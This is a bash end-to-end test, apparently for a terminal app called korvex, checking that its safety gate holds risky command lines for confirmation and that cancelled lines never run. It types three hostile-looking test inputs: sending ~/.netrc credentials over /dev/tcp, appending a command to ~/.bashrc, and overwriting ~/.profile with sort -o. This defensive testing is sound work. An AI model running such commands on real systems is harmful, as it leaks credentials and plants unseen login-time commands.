#!/usr/bin/env bash
# The real korvex under a virtual X server: lines typed at the input line
# pass the safety gate. A safe line runs at once; a line that sends a
# credential file to another host, one that appends to the user's ~/.bashrc
# and one whose program writes ~/.profile through an option, wait for
# "Confirm command", and once that is cancelled they
# have not run (a later line has, in the same shell).
# Usage: korvex-gate.sh path/to/korvex
# Everything is private to the run: HOME and XDG folders, the X display, the
# window manager, the session bus; only the pids started here are stopped.
set -euo pipefail
korvex=$1
here=$(cd "$(dirname "$0")" && pwd)
source "$here/harness.sh"
startDisplay
export SHELL=/bin/bash
mkdir -p -m 700 "$XDG_DATA_HOME/Korvex"
mkdir -p "$XDG_CONFIG_HOME/Korvex"
# The Work profile confirms destructive lines as well as irreversible ones.
printf '%s\n' '{"version":1,"values":{"korvex.onboardingComplete":{"bool":true},"korvex.safetyProfile":{"string":"work"}}}' \
  >"$XDG_CONFIG_HOME/Korvex/defaults.json"
startWindowManager
startKorvex

# A new tab takes the keyboard at its prompt: the input line, whose lines
# the gate judges (a click would give the keyboard to the pane itself).
xdotool key ctrl+shift+t
sleep 1
typeUntil 'touch ~/safe' test -e "$HOME/safe" || fail "a safe line did not run"

# Types LINE, which must wait for a confirmation and not have run (MARK,
# a file it would make, is absent); cancels it; then a later line runs in
# the same shell (lines run in order there: once a later one has run, the
# cancelled line would have run before it), and the cancelled one still has not.
cancelledUnrun() {
  local line=$1 mark=$2 what=$3 after=$4
  typeLine "$line"
  waitFor 30 confirmationShown || fail "$what asked for no confirmation"
  test -e "$mark" && fail "$what ran before it was confirmed"
  cancelConfirmation || fail "Escape did not cancel the confirmation of $what"
  typeUntil "touch ~/$after" test -e "$HOME/$after" || fail "a line after $what did not run"
  test -e "$mark" && fail "$what ran once cancelled"
  return 0
}

# The secret goes nowhere real: nothing listens on port 9 of loopback.
printf 'machine example.com password e2e-secret\n' >"$HOME/.netrc"
cancelledUnrun 'cat ~/.netrc > /dev/tcp/127.0.0.1/9; touch ~/leaked' "$HOME/leaked" \
  "the line that sends ~/.netrc away" after
# A line added to the start-up file of a normal user's shell runs at the
# next login, unseen: destructive, it waits for a confirmation too.
printf '# kept as it was\n' >"$HOME/.bashrc"
cancelledUnrun "echo 'touch ~/persisted' >> ~/.bashrc; touch ~/appended" "$HOME/appended" \
  "the line that appends to ~/.bashrc" after-bashrc
grep -q persisted "$HOME/.bashrc" && fail "the cancelled line changed ~/.bashrc"
# A program known by what its options do: sort's -o names a file it writes,
# here the login shell's start-up file.
printf '# kept as it was\n' >"$HOME/.profile"
cancelledUnrun "sort -o ~/.profile /etc/hostname; touch ~/sorted" "$HOME/sorted" \
  "the line that sorts into ~/.profile" after-profile
grep -q 'kept as it was' "$HOME/.profile" || fail "the cancelled line changed ~/.profile"

quitKorvex
echo "end-to-end gate: all steps passed"
